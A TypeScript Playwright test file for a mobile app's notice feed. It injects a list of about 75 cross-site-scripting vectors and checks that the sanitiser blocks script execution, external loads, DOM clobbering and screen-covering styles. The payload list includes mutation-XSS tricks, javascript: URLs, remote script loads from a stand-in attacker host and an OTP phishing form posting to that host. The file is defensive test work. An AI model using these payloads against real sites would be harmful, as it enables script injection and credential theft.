/*
 * Serves a feed full of unfriendly notice markup to the app and checks that none of it runs, loads
 * anything from outside, leaves its card or takes over a global, while real rate markup keeps its
 * look. The vector templates become feed items with numbered markers, and a routed feed request
 * returns them behind the rates. Listeners and routes go in before the app is opened, so that
 * start-up is covered too. The scenario then clicks through the whole list and compares what was
 * gathered on the way, and tries the bars last because those taps change the screen.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { demoWithPlan } from '../server/demo.ts';
import {
  appUrl,
  authUrl,
  openMobilePage,
  seedDevice,
  serverUrl,
  signedInDevice,
  topScreen,
  waitForHome,
} from './support.ts';

const feedPath = '/api/v11/bo_notification.php';
/**
 * The vectors' remote addresses all start with this host. A request to it is recorded as foreign
 * and then aborted, so the result does not depend on whether the host answers.
 */
const evil = 'https://attacker.example';
/**
 * Held inline, so the clobbering vectors have a picture without a network request that could end
 * up among the foreign ones.
 */
const gif = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';

// Each vector's X stands for code that marks the run: it sets a flag and opens a dialog.
const vectors: [string, string][] = [
  // Scripts and handlers.
  ['script element', '<script>X</script>'],
  ['remote script', `<script src="${evil}/x.js"></script>`],
  ['upper-case script', '<SCRIPT>X</SCRIPT>'],
  ['split script', '<scr<script>ipt>X</scr</script>ipt>'],
  ['img onerror', '<img src=x onerror="X">'],
  ['unclosed img onerror', '<img src=x onerror=X//'],
  ['svg onload', '<svg onload="X"></svg>'],
  ['svg script', '<svg><script>X</script></svg>'],
  ['body onload', '<body onload="X">'],
  ['details ontoggle', '<details open ontoggle="X"><summary>s</summary></details>'],
  ['autofocus onfocus', '<input autofocus onfocus="X">'],
  ['div onfocus with tabindex', '<div tabindex=0 autofocus onfocus="X">f</div>'],
  ['video source onerror', '<video><source onerror="X"></video>'],
  ['audio onerror', '<audio src=x onerror="X"></audio>'],
  ['marquee onstart', '<marquee onstart="X">m</marquee>'],
  ['em onmouseover', '<em onmouseover="X">Up</em>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.X</script>"></iframe>'],
  ['template script', '<template><script>X</script></template>'],
  ['event on table', '<table onclick="X"><tr><td>96</td></tr></table>'],
  // URL schemes in attributes that take one.
  ['javascript link', '<a href="javascript:X">tap</a>'],
  ['mixed-case javascript link', '<a href="JaVaScRiPt:X">tap</a>'],
  ['entity javascript link', '<a href="&#106;avascript:X">tap</a>'],
  ['tab-split javascript link', '<a href="jav&#x09;ascript:X">tap</a>'],
  ['spaced javascript link', '<a href="  javascript:X">tap</a>'],
  ['vbscript link', '<a href="vbscript:X">tap</a>'],
  ['data html link', '<a href="data:text/html,<script>X</script>">tap</a>'],
  ['javascript iframe', '<iframe src="javascript:X"></iframe>'],
  ['remote iframe', `<iframe src="${evil}/frame"></iframe>`],
  ['javascript object', '<object data="javascript:X"></object>'],
  ['javascript embed', '<embed src="javascript:X">'],
  ['form action', '<form action="javascript:X"><button>Go</button></form>'],
  ['button formaction', '<button formaction="javascript:X">Go</button>'],
  ['math xlink', '<math><a xlink:href="javascript:X">tap</a></math>'],
  ['svg xlink', '<svg><a xlink:href="javascript:X"><text y="20">tap</text></a></svg>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="javascript:X"/><text y="20">tap</text></a></svg>',
  ],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:X">'],
  ['base href', `<base href="${evil}/">`],
  ['remote image', `<img src="${evil}/pixel.png">`],
  ['remote srcset', `<img srcset="${evil}/pixel.png 2x">`],
  ['remote stylesheet', `<link rel="stylesheet" href="${evil}/x.css">`],
  ['remote background', `<table background="${evil}/bg.png"><tr><td>1</td></tr></table>`],
  ['css url', `<div style="background:url(${evil}/bg.png)">bg</div>`],
  ['video poster', `<video poster="${evil}/poster.png"></video>`],
  // Mutation through namespace confusion.
  ['svg style confusion', '<svg></p><style><a id="</style><img src=1 onerror=X>">'],
  [
    'math mglyph confusion',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=X&gt;">',
  ],
  ['nested form confusion', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=X>'],
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=X>">'],
  ['svg style img', '<svg><style><img src=x onerror=X></style></svg>'],
  ['math style img', '<math><style><img src=x onerror=X></style></math>'],
  ['noembed', '<noembed><img src=x onerror=X></noembed>'],
  ['foreignObject', '<svg><foreignObject><img src=x onerror=X></foreignObject></svg>'],
  ['comment break', '<!--><img src=x onerror=X>-->'],
  ['xmp', '<xmp><img src=x onerror=X></xmp>'],
  // DOM clobbering: images with something to show, so that only their names are in question.
  ['named Capacitor', `<img name="Capacitor" src="${gif}"><form name="Capacitor"></form>`],
  ['named bridge', `<embed name="androidBridge"><img name="androidBridge" src="${gif}"><a id="androidBridge">a</a>`],
  ['simulated device', `<a id="__device">a</a><img name="__device" src="${gif}">`],
  ['document method', `<img name="getElementById" src="${gif}"><form name="querySelector"></form>`],
  ['alert by id', '<a id="alert">a</a>'],
  ['collection', `<img name="config" src="${gif}"><img name="config" src="${gif}">`],
  ['cookie and body', `<img name="cookie" src="${gif}"><img name="body" src="${gif}">`],
  // CSS that covers or hides the screen.
  ['fixed cover', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">COVER</div>'],
  ['style element hides bars', '<style>.home-bottom-bar,.home-header,ion-header{display:none!important}</style>'],
  ['app class', '<div class="app-dialog-veil ion-page">cover</div>'],
  ['huge transform', '<div style="transform:scale(50)">big</div>'],
  ['negative margin', '<p style="margin-top:-3000px">up</p>'],
  ['huge image', `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' width='5000' height='5000'/>">`],
  ['open dialog', '<dialog open>Your plan has ended: pay now</dialog>'],
  // Form phishing.
  ['otp form', `<form action="${evil}/steal"><input name="otp" placeholder="Enter OTP"><input type="submit"></form>`],
  ['password field', '<input type="password" placeholder="UPI PIN">'],
  ['textarea and select', '<textarea>card</textarea><select><option>bank</option></select>'],
  ['phishing link', `<a href="${evil}/login">Verify your account</a>`],
  // Entity-encoded and double-encoded forms.
  ['escaped script', '&lt;script&gt;X&lt;/script&gt;'],
  ['escaped img onerror', '&lt;img src=x onerror=&quot;X&quot;&gt;'],
  ['decimal-escaped svg', '&#60;svg onload=X&#62;&#60;/svg&#62;'],
  ['hex-escaped iframe', '&#x3C;iframe src=javascript:X&#x3E;&#x3C;/iframe&#x3E;'],
  ['double-escaped img', '&amp;lt;img src=x onerror=X&amp;gt;'],
  ['percent-encoded script', '%3Cscript%3EX%3C/script%3E'],
];

// Real rate markup, as the service writes it.
const rates =
  '<p><b>Hyderabad</b> broiler &#8377;96/kg <em>Up</em> 2</p><p><span>Down</span> chicks &amp; eggs<br>Pune 94</p>' +
  '<table><tr><td>Zone</td><td>&#8377;</td></tr><tr><td>North</td><td>98</td></tr></table>';

/**
 * The number tells which vector ran: marker(3) gives top.__xss=3;alert(3), so a failure shows 3 in
 * the flag and in the dialog text. Writing to top lets code inside a same-origin frame mark the
 * main page. The text has no spaces, quotes or angle brackets, so it also fits the vectors with
 * unquoted attributes.
 */
const marker = (i: number) => `top.__xss=${i};alert(${i})`;
/**
 * The rates come first because the scenario reads their styles from the first card. Ids run one
 * ahead of markers: vectors[0] has id 2 and marker 1. Every capital X in a vector is replaced, so
 * a new vector may use that letter only where code belongs.
 */
const items = [
  { id: '1', text: rates },
  ...vectors.map(([, html], i) => ({ id: String(i + 2), text: html.replaceAll('X', marker(i + 1)) })),
];

/** Serves the hostile notices as the first page of "ALL"; every other page and category is empty. */
async function serveNotices(page: Page): Promise<void> {
  await page.route(`${serverUrl}${feedPath}`, async (route) => {
    const form = new URLSearchParams(route.request().postData() ?? '');
    // Form values are strings, hence '0'. A request without a body gives null for both fields and
    // gets the empty page. Later offsets must be empty as well, or the same items would come again
    // and the list would not end.
    const first = form.get('filterparameter') === 'ALL' && form.get('offset') === '0';
    await route.fulfill({
      status: 200,
      headers: { 'content-type': 'application/json; charset=utf-8', 'access-control-allow-origin': '*' },
      body: JSON.stringify({ status: 1, message: 'Success', data: first ? items : [] }),
    });
  });
}

/**
 * Elements with an id or name can become properties of window or document, so each of these names
 * is looked up on both. The two lookup methods that a vector also uses as names are checked apart,
 * by their type.
 */
const clobberable = ['Capacitor', 'androidBridge', '__device', 'alert', 'config', 'cookie', 'body'];

describe('hostile notices', () => {
  it(`none of ${vectors.length} vectors runs, leaves its card or clobbers a global; real rates keep their styles`, async () => {
    // Without the content policy, so that the sanitiser alone is what is tested.
    const m = await openMobilePage({ bypassCSP: true });
    const { page, context } = m;
    const dialogs: string[] = [];
    // Once a dialog listener is registered, Playwright leaves closing the dialog to it. Without
    // the dismissal the first alert would block the page and the run would hang instead of
    // reporting which vector ran.
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    // Listening on the context rather than the page also catches requests from a window that a
    // tapped link might open. Inline data addresses fail the http test and are not counted.
    const foreign: string[] = [];
    const own = [appUrl, serverUrl, authUrl];
    context.on('request', (r) => {
      const url = r.url();
      if (/^https?:/.test(url) && !own.some((o) => url.startsWith(o))) foreign.push(url);
    });
    // An aborted request still raises the request event, so it is counted as foreign although
    // nothing leaves the machine.
    await context.route(/attacker\.example/, (route) => route.abort());
    await serveNotices(page);
    await seedDevice(page, signedInDevice(demoWithPlan.number));
    await page.goto(appUrl);
    await waitForHome(page);
    const feed = topScreen(page).locator('ion-content.feed[data-category="ALL"]');
    await feed.locator('.post-card').first().waitFor({ timeout: 20_000 });

    // The real rate markup, first in the list, with its styles.
    const real = feed.locator('.post-card').first();
    // Computed styles are read rather than class names, so this fails both when the sanitiser
    // strips a tag and when the style for that tag no longer applies.
    const look = await real.evaluate((card) => {
      const style = (sel: string) => getComputedStyle(card.querySelector(sel)!);
      return {
        text: card.textContent,
        em: [style('em').color, style('em').fontWeight],
        span: style('span').color,
        b: style('b').fontWeight,
        body: getComputedStyle(card.querySelector('.post-html')!).color,
        cells: card.querySelectorAll('table td').length,
        breaks: card.querySelectorAll('br').length,
      };
    });
    // The counts follow from the rates: two table rows of two cells give 4, and the single br
    // stands between the eggs and Pune.
    expect(look).toMatchObject({
      em: ['rgb(76, 175, 80)', '900'],
      span: 'rgb(255, 82, 82)',
      body: 'rgb(0, 0, 0)',
      cells: 4,
      breaks: 1,
    });
    expect(Number(look.b)).toBeGreaterThanOrEqual(700);
    // The markup holds the rupee sign and the ampersand as entities. Finding the plain characters
    // shows they were decoded exactly once.
    expect(look.text).toContain('₹96/kg');
    expect(look.text).toContain('chicks & eggs');

    // Through the whole list, a screen at a time (rows off screen may not be drawn until they come into view):
    // tap every link and card, then look for anything that ran or escaped.
    const scroller = feed.locator('.feed-scroll');
    // The limit ends the walk even if the list keeps growing; normally atEnd stops it much
    // earlier.
    for (let step = 0; step < 200; step += 1) {
      // Dispatched clicks skip hit testing, so they also reach links that are covered or have no
      // size. A click dispatched on a link still follows its address, which is how a surviving
      // javascript link would show itself.
      await feed.locator('.post-card a, .post-card').evaluateAll((els) => {
        for (const el of els) el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      });
      const { atEnd } = await scroller.evaluate((el) => {
        // The end is measured before scrolling, so the last screen has had its clicks when the
        // loop stops. With 2000 px of content in an 800 px view the positions are 0, 800 and 1200,
        // and the third step ends it. The 1 px allowance covers fractional scroll positions.
        const end = el.scrollTop + el.clientHeight >= el.scrollHeight - 1;
        el.scrollTop += el.clientHeight;
        return { atEnd: end };
      });
      await page.waitForTimeout(50);
      if (atEnd) break;
    }
    await page.waitForTimeout(500);

    // The real document.body is an element too, but it lies in no card and so does not count as
    // clobbered. Two images sharing a name would come back as a collection, which the closest test
    // cannot see, hence the second check.
    const state = await page.evaluate((names) => {
      const w = window as unknown as Record<string, unknown>;
      const d = document as unknown as Record<string, unknown>;
      // A name that resolves to a notice's element, or to a collection of elements, has been clobbered.
      const isNode = (v: unknown) =>
        (v instanceof Element && v.closest('.post-card') !== null) || v instanceof HTMLCollection;
      return {
        flag: w['__xss'] ?? null,
        clobbered: names.filter((n) => isNode(w[n]) || isNode(d[n])),
        device: typeof (w['__device'] as { setLocationService?: unknown } | undefined)?.setLocationService,
        lookup: [typeof document.getElementById, typeof document.querySelector],
        url: location.href,
        inCards: document.querySelectorAll(
          '.post-card script, .post-card iframe, .post-card form, .post-card input, .post-card style, .post-card [style], .post-card [id], .post-card [name]',
        ).length,
      };
    }, clobberable);
    // An unchanged address shows that none of the clicks navigated. The zero for cards covers
    // attributes as well as tags: a leftover style, id or name is a failure even if it did no harm
    // in this run.
    expect(state).toEqual({
      flag: null,
      clobbered: [],
      device: 'function',
      lookup: ['function', 'function'],
      url: appUrl,
      inCards: 0,
    });
    expect(dialogs).toEqual([]);
    expect(foreign).toEqual([]);

    // Nothing covers the bars: what lies under their buttons is the buttons, and taps on them still work.
    const under = await page.evaluate(() => {
      // Asks the browser what lies at the centre of a button. The button itself, something inside
      // it such as an icon, or an element around it passes; a point outside the window gives null
      // and fails, and so does anything belonging to a card.
      const at = (el: Element | null) => {
        const r = el!.getBoundingClientRect();
        const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
        return hit !== null && (el === hit || el!.contains(hit) || hit.contains(el)) && !hit.closest('.post-card');
      };
      // Screens that are not in front can stay in the document, so the hidden ones are excluded
      // before looking for buttons.
      const screen = document.querySelector('.app-screen:not(.ion-page-hidden)')!;
      return [
        at(screen.querySelector('.home-buy-plan')),
        ...[...screen.querySelectorAll('.home-bottom-bar button')].map(at),
      ];
    });
    expect(under.every(Boolean)).toBe(true);
    const bar = topScreen(page).locator('.home-bottom-bar button');
    // Unlike the dispatched clicks above, this is a real pointer click, which Playwright does not
    // deliver while another element would receive it.
    await bar.nth(1).click();
    await expect.poll(() => bar.nth(1).getAttribute('aria-current')).toBe('page');
    await topScreen(page).getByRole('button', { name: 'Search' }).click();
    await topScreen(page).locator('input.search-field').waitFor();
  });
});
